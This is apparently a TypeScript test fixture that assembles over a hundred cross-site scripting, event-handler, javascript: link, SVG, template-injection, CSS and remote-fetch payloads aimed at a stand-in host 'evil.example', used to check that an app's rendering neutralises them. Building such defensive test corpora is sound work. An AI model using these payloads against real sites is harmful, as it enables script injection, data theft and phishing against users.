/**
 * Hostile texts for the end-to-end corpus. Every script in them sets `top.__pwned` (or opens a dialog),
 * and every fetch in them goes to `EVIL_HOST`, so a test needs only look at the sentinel, the dialogs
 * and the requests the page made.
 */
const EVIL_HOST = 'evil.example';
const EVIL = `http://${EVIL_HOST}`;
const RUN = 'top.__pwned=1';

const scripts = [
  `<script>${RUN}</script>`,
  `<SCRIPT SRC=${EVIL}/x.js></SCRIPT>`,
  `<script src="//${EVIL_HOST}/x.js"></script>`,
  `<scr<script>ipt>${RUN}</scr</script>ipt>`,
  `"><script>${RUN}</script>`,
  `'><script>${RUN}</script>`,
  `</textarea><script>${RUN}</script>`,
  `</title><script>${RUN}</script>`,
  `<script>alert(1)</script>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<template><script>${RUN}</script></template>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
];

const handlers = [
  `<img src=x onerror=${RUN}>`,
  `<img src="x" onerror="${RUN}">`,
  `<IMG SRC=x ONERROR=${RUN}>`,
  `<img src=x onerror=alert(1)>`,
  `<body onload=${RUN}>`,
  `<div onmouseover="${RUN}">hover</div>`,
  `<b onclick="${RUN}">bold</b>`,
  `<input autofocus onfocus=${RUN}>`,
  `<details open ontoggle=${RUN}>`,
  `<video><source onerror=${RUN}></video>`,
  `<audio src=x onerror=${RUN}>`,
  `<marquee onstart=${RUN}>m</marquee>`,
  `<select autofocus onfocus=${RUN}>`,
  `<iframe onload=${RUN}></iframe>`,
  `<iframe srcdoc="<script>${RUN}</script>"></iframe>`,
  `<object data="javascript:${RUN}"></object>`,
  `<embed src="javascript:${RUN}">`,
  `<a onmouseover=${RUN}>a</a>`,
  `<p style="x" onanimationstart=${RUN}>p</p>`,
  `" onfocus="${RUN}" autofocus="`,
  `' onmouseover='${RUN}'`,
  `x" onerror="${RUN}`,
  `onload=${RUN}`,
  `<img src=x:x onerror=&#116;&#111;&#112;.__pwned=1>`,
  `<img/src=x/onerror=${RUN}>`,
  `<img src=x onerror\u000c=${RUN}>`,
];

const links = [
  `<a href="javascript:${RUN}">click</a>`,
  `<a href="JaVaScRiPt:${RUN}">click</a>`,
  `<a href=" javascript:${RUN}">click</a>`,
  `<a href="java\tscript:${RUN}">click</a>`,
  `<a href="&#106;avascript:${RUN}">click</a>`,
  `<a href="javascript&colon;${RUN}">click</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">click</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX19wd25lZD0xPC9zY3JpcHQ+">click</a>`,
  `<a href="vbscript:msgbox(1)">click</a>`,
  `<a href="${EVIL}/phish" target="_blank">click</a>`,
  `<form action="javascript:${RUN}"><button>go</button></form>`,
  `<button formaction="javascript:${RUN}">go</button>`,
  `javascript:${RUN}`,
  `data:text/html,<script>${RUN}</script>`,
  `<a href="javascript:void(0)" onclick="${RUN}">x</a>`,
  `<area href="javascript:${RUN}">`,
];

const svg = [
  `<svg onload=${RUN}>`,
  `<svg><script>${RUN}</script></svg>`,
  `<svg><a xlink:href="javascript:${RUN}"><text y="20">x</text></a></svg>`,
  `<svg><animate onbegin=${RUN} attributeName=x dur=1s>`,
  `<svg><set attributeName="onload" to="${RUN}"/></svg>`,
  `<svg><image href="${EVIL}/i.png"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${RUN}'/></svg>#x"/></svg>`,
  `<svg><foreignObject><img src=x onerror=${RUN}></foreignObject></svg>`,
  `<math><a xlink:href="javascript:${RUN}">m</a></math>`,
];

const fetches = [
  `<img src="${EVIL}/pixel.png">`,
  `<img src="//${EVIL_HOST}/pixel.png">`,
  `<img src=" //${EVIL_HOST}/pixel.png">`,
  `<img src="\\\\${EVIL_HOST}/pixel.png">`,
  `<img srcset="${EVIL}/a.png 1x, ${EVIL}/b.png 2x">`,
  `<picture><source srcset="${EVIL}/p.png"><img src="x"></picture>`,
  `<video poster="${EVIL}/poster.png"></video>`,
  `<audio src="${EVIL}/a.mp3" autoplay></audio>`,
  `<link rel="stylesheet" href="${EVIL}/s.css">`,
  `<link rel="prefetch" href="${EVIL}/p">`,
  `<meta http-equiv="refresh" content="0;url=${EVIL}/">`,
  `<base href="${EVIL}/">`,
  `<table background="${EVIL}/bg.png"><tr><td>t</td></tr></table>`,
  `<input type="image" src="${EVIL}/i.png">`,
  `<iframe src="${EVIL}/frame"></iframe>`,
  `<embed src="${EVIL}/e.swf">`,
];

const css = [
  `<style>@import '${EVIL}/s.css';</style>`,
  `<style>body{background:url(${EVIL}/bg.png)}</style>`,
  `<style>*{display:none!important}</style>`,
  `<div style="background:url(${EVIL}/bg.png)">bg</div>`,
  `<div style="position:fixed;inset:0;z-index:99999;background:red">cover</div>`,
  `<span class="ion-page" id="main-content">layout</span>`,
  `<div id="nav-end">clash</div>`,
  `<p style="width:expression(${RUN})">ie</p>`,
];

const templates = [
  `<% UiHelper.ucwords('pwned') %>`,
  `<% ${RUN} %>`,
  `<%= constructor.constructor('${RUN}')() %>`,
  `<% if (1 == 1) { %>yes<% } %>`,
  `{{constructor.constructor('${RUN}')()}}`,
  `{{ $eval('${RUN}') }}`,
  `{{id}}`,
  `{{_self.env}}`,
  `[[id]]`,
  `[[type]] == all`,
  `\${${RUN}}`,
  `#{${RUN}}`,
  `<div v-html="'<img src=x onerror=${RUN}>'"></div>`,
  `<div :title="${RUN}">bound</div>`,
  `<div @click="${RUN}">event</div>`,
  `controller:users/action:logout`,
];

const broken = [
  `<img src=x onerror=${RUN}`,
  `<a href="javascript:${RUN}"`,
  `<<script>${RUN}//<</script>`,
  `<!--<img src=x onerror=${RUN}>-->`,
  `<!-- --!><img src=x onerror=${RUN}>`,
  `<![CDATA[<script>${RUN}</script>]]>`,
  `<?xml version="1.0"?><img src=x onerror=${RUN}>`,
  `</div></ion-content></ion-app><img src=x onerror=${RUN}>`,
  `<b><i>unclosed`,
  `</p></li></ul></ol>`,
  `< script >${RUN}</ script >`,
  `&lt;script&gt;${RUN}&lt;/script&gt;`,
  `&#60;img src=x onerror=${RUN}&#62;`,
];

const unicode = [
  `\u202Egnp.exe`,
  `\u200B<script>${RUN}</script>`,
  `＜script＞${RUN}＜/script＞`,
  `\uFEFF<img src=x onerror=${RUN}>`,
  `\u0000<script>${RUN}</script>`,
  `<scr\u0000ipt>${RUN}</script>`,
  `𝓅𝓌𝓃𝑒𝒹 🏠💥 \uD800 broken surrogate`,
  `Zalgo t̸̡̛e̷͖͝x̶̰͑t̵̪̆`,
  `line one\r\nline two\u2028line three`,
  `\u00A0\u2003\u3000 blanks`,
];

const huge = [
  '<'.repeat(100_000),
  'a'.repeat(100_000),
  `<b>${'x'.repeat(100_000)}</b>`,
  '<a'.repeat(50_000),
  `${'<% '.repeat(33_334)}`,
  `${'{{'.repeat(50_000)}`,
];

/** At least a hundred payloads, each one on its own. */
export const HOSTILE_CORPUS: readonly string[] = [
  ...scripts,
  ...handlers,
  ...links,
  ...svg,
  ...fetches,
  ...css,
  ...templates,
  ...broken,
  ...unicode,
  ...huge,
];

/** The texts that must show literally where a payload shows as text (short, printable ones). */
export function plainlyShown(payload: string): boolean {
  return payload.length < 200 && /^[\x20-\x7e]+$/.test(payload) && payload.trim() === payload;
}
